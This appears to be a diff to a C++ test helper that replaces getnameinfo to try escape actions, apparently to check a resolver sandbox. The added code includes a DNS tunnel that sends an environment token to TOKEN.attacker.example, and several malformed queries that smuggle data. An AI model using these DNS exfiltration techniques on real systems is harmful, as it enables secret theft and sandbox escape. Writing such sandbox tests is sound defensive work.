@@ -24,6 +24,19 @@
 //                  OSTREVANE_TOKEN, as the environment has it by then
 //   tcp:ADDR:PORT  connect over TCP to ADDR:PORT
 //   fastopen:PORT  send data to 127.0.0.1:PORT with TCP Fast Open
+//
+// and through the first nameserver, each over UDP but where they say TCP:
+//
+//   tunnel         ask for TOKEN.attacker.example, TOKEN as OSTREVANE_TOKEN
+//                  is in the environment by then
+//   tunnel-tcp     the same over TCP
+//   type:N         ask for the address's name, but records of type N
+//   class:N        the same in class N
+//   extra-bytes    send the lookup's query with "leak" after it
+//   extra-record   send the lookup's query with a TXT record "leak" added
+//   repeat:N       send the lookup's query N times
+//   bare-tcp       send the lookup's query over TCP without its length
+//
 //   stdout, stderr write terminal escapes and a line of their own there
 //   forge          write a name of their own on standard output and end
 //   malformed      write a block of 0xff bytes on standard output and end
@@ -34,10 +47,12 @@
 // An attempt that goes through hands back "done-ACTION"; one refused with an
 // error code hands back "refused-ERRNO".
 #include <arpa/inet.h>
+#include <arpa/nameser.h>
 #include <errno.h>
 #include <fcntl.h>
 #include <netdb.h>
 #include <netinet/in.h>
+#include <resolv.h>
 #include <signal.h>
 #include <stdio.h>
 #include <stdlib.h>
@@ -46,9 +61,12 @@
 #include <sys/ptrace.h>
 #include <sys/socket.h>
 #include <sys/syscall.h>
+#include <sys/uio.h>
 #include <sys/un.h>
 #include <sys/wait.h>
 #include <unistd.h>
+
+#include <string>
 
 extern char** environ;
 
@@ -139,6 +157,86 @@ int send_with_fast_open(const char* port) {
              reinterpret_cast<const sockaddr*>(&address), sizeof address);
   close(fd);
   return sent >= 0 ? 0 : -1;
+}
+
+// A DNS query for `name`, of `type` and `class_`, as the resolver would
+// build it with its options; empty when it cannot be built.
+std::string dns_query(const char* name, int type, int class_) {
+  unsigned char message[512];
+  const int length = res_mkquery(QUERY, name, class_, type, nullptr, 0, nullptr,
+                                 message, sizeof message);
+  return length < 0 ? std::string()
+                    : std::string(reinterpret_cast<char*>(message),
+                                  static_cast<size_t>(length));
+}
+
+// The query the resolver would send for the name of `address`.
+std::string lookup_query(const sockaddr* address, int type = T_PTR,
+                         int class_ = C_IN) {
+  const auto* bytes = reinterpret_cast<const unsigned char*>(
+      &reinterpret_cast<const sockaddr_in*>(address)->sin_addr);
+  char name[64];
+  snprintf(name, sizeof name, "%u.%u.%u.%u.in-addr.arpa", bytes[3], bytes[2],
+           bytes[1], bytes[0]);
+  return dns_query(name, type, class_);
+}
+
+// Sends each of `messages` to the first nameserver over UDP.
+int send_to_nameserver(const std::string* messages, size_t count) {
+  const int fd = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
+  if (fd < 0) {
+    return -1;
+  }
+  int result = 0;
+  for (size_t i = 0; i < count && result == 0; ++i) {
+    const ssize_t sent =
+        sendto(fd, messages[i].data(), messages[i].size(), 0,
+               reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
+               sizeof _res.nsaddr_list[0]);
+    result = sent == static_cast<ssize_t>(messages[i].size()) ? 0 : -1;
+  }
+  close(fd);
+  return result;
+}
+
+int send_to_nameserver(const std::string& message) {
+  return send_to_nameserver(&message, 1);
+}
+
+// Sends `message` to the first nameserver over TCP, behind its length as
+// the resolver does, or without it.
+int write_to_nameserver(const std::string& message, bool with_length) {
+  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+  if (fd < 0) {
+    return -1;
+  }
+  int result =
+      connect(fd, reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
+              sizeof _res.nsaddr_list[0]);
+  if (result == 0 && with_length) {
+    unsigned char length[2] = {static_cast<unsigned char>(message.size() >> 8),
+                               static_cast<unsigned char>(message.size())};
+    iovec pieces[2] = {{length, 2},
+                       {const_cast<char*>(message.data()), message.size()}};
+    result = writev(fd, pieces, 2) == static_cast<ssize_t>(2 + message.size())
+                 ? 0
+                 : -1;
+  } else if (result == 0) {
+    result = sendto(fd, message.data(), message.size(), 0, nullptr, 0) ==
+                     static_cast<ssize_t>(message.size())
+                 ? 0
+                 : -1;
+  }
+  close(fd);
+  return result;
+}
+
+// The query for the address's name with a TXT record "leak" added.
+std::string with_extra_record(std::string query) {
+  query[11] = static_cast<char>(query[11] + 1);  // one more additional record
+  // Owned by the root, TXT, IN, no TTL, one string of four bytes.
+  const char record[] = "\0\0\x10\0\x01\0\0\0\0\0\x05\x04leak";
+  return query + std::string(record, sizeof record - 1);
 }
 
 [[noreturn]] void write_and_end(const void* bytes, size_t length) {
@@ -248,7 +346,7 @@ int map_executable() {
 
 }  // namespace
 
-extern "C" int getnameinfo(const sockaddr* /*address*/, socklen_t /*length*/,
+extern "C" int getnameinfo(const sockaddr* address, socklen_t /*length*/,
                            char* host, socklen_t host_length, char* /*serv*/,
                            socklen_t /*serv_length*/, int /*flags*/) {
   const char* request = attempt;
@@ -307,6 +405,29 @@ extern "C" int getnameinfo(const sockaddr* /*address*/, socklen_t /*length*/,
     result = connect_tcp(argument);
   } else if (is("fastopen")) {
     result = send_with_fast_open(argument);
+  } else if (is("tunnel") || is("tunnel-tcp")) {
+    char name[256];
+    snprintf(name, sizeof name, "%s.attacker.example", token_in_environment());
+    const std::string query = dns_query(name, T_A, C_IN);
+    result = is("tunnel") ? send_to_nameserver(query)
+                          : write_to_nameserver(query, true);
+  } else if (is("type")) {
+    result = send_to_nameserver(lookup_query(address, atoi(argument)));
+  } else if (is("class")) {
+    result = send_to_nameserver(lookup_query(address, T_PTR, atoi(argument)));
+  } else if (is("extra-bytes")) {
+    result = send_to_nameserver(lookup_query(address) + "leak");
+  } else if (is("extra-record")) {
+    result = send_to_nameserver(with_extra_record(lookup_query(address)));
+  } else if (is("repeat")) {
+    std::string queries[8];
+    const size_t count = static_cast<size_t>(atoi(argument));
+    for (size_t i = 0; i < count && i < 8; ++i) {
+      queries[i] = lookup_query(address);
+    }
+    result = send_to_nameserver(queries, count < 8 ? count : 8);
+  } else if (is("bare-tcp")) {
+    result = write_to_nameserver(lookup_query(address), false);
   } else if (is("stdout") || is("stderr")) {
     const int fd = is("stdout") ? STDOUT_FILENO : STDERR_FILENO;
     result = write(fd, ESCAPES, sizeof ESCAPES - 1) ==
